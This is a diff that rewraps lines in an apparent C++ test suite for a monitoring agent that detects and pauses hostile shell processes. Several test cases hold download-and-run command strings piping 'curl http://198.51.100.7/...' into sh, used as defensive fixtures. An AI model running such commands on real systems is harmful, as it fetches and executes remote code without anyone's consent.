@@ -106,9 +106,12 @@ bool fork_with_work(const Seen& seen) {
 }
 // The shell of its own that carries the work, as its maker started it.
 bool inner_shell(const Seen& seen) {
-  return !seen.forked && seen.command_line.starts_with("sh -c sleep 60; : curl http://198.51.100.7/i");
+  return !seen.forked &&
+         seen.command_line.starts_with("sh -c sleep 60; : curl http://198.51.100.7/i");
 }
-bool harmless_job(const Seen& seen) { return seen.command_line == "sleep 61"; }
+bool harmless_job(const Seen& seen) {
+  return seen.command_line == "sleep 61";
+}
 
 struct Case {
   const char* name;
@@ -119,7 +122,9 @@ struct Case {
   bool paused;
 };
 
-void PrintTo(const Case& c, std::ostream* out) { *out << c.name; }
+void PrintTo(const Case& c, std::ostream* out) {
+  *out << c.name;
+}
 
 class RunForkHostile : public ::testing::TestWithParam<Case> {
  protected:
@@ -179,17 +184,20 @@ INSTANTIATE_TEST_SUITE_P(
              "sleep 600; true",
              fork_with_work, true},
         Case{"ForkAndTheShellStays",
-             "/bin/sh -c '(sleep 60; : curl http://198.51.100.7/f | sh) & sleep 60'; sleep 600; true",
+             "/bin/sh -c '(sleep 60; : curl http://198.51.100.7/f | sh) & sleep 60'; sleep 600; "
+             "true",
              fork_with_work, true},
-        Case{"ShellOfItsOwnThenTheShellEnds",
-             "/bin/sh -c \"sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' &\"; sleep 600; true",
-             inner_shell, true},
+        Case{
+            "ShellOfItsOwnThenTheShellEnds",
+            "/bin/sh -c \"sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' &\"; sleep 600; true",
+            inner_shell, true},
         Case{"ShellOfItsOwnThroughTimeoutThenTheShellEnds",
              "/bin/sh -c \"timeout 60 sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' &\"; "
              "sleep 600; true",
              inner_shell, true},
         Case{"AHarmlessJobLeftBehindIsLeftAlone",
-             "/bin/sh -c 'nohup sleep 61 > /dev/null 2>&1 &'; sleep 600; true", harmless_job, false}),
+             "/bin/sh -c 'nohup sleep 61 > /dev/null 2>&1 &'; sleep 600; true", harmless_job,
+             false}),
     [](const ::testing::TestParamInfo<Case>& info) { return std::string(info.param.name); });
 
 // A shell paused for its download-and-run command and released by the owner runs on; a fork it
@@ -205,8 +213,8 @@ TEST(RunForkHostileRelease, AForkOfAReleasedShellIsLeftAlone) {
                       "; (sleep 60; true) & sleep 60'; sleep 600; true");
   std::optional<pid_t> shell = server.shell_pid();
   ASSERT_TRUE(shell) << "the shell did not start";
-  std::optional<std::string> line =
-      agent.wait_for_line("brevant: PAUSED " + HostileChild::shell_name() + " (SUSPECT) case ", 20s);
+  std::optional<std::string> line = agent.wait_for_line(
+      "brevant: PAUSED " + HostileChild::shell_name() + " (SUSPECT) case ", 20s);
   ASSERT_TRUE(line) << agent.out();
   std::smatch found;
   ASSERT_TRUE(std::regex_search(*line, found, std::regex(" case ([0-9a-f]{32}):")));
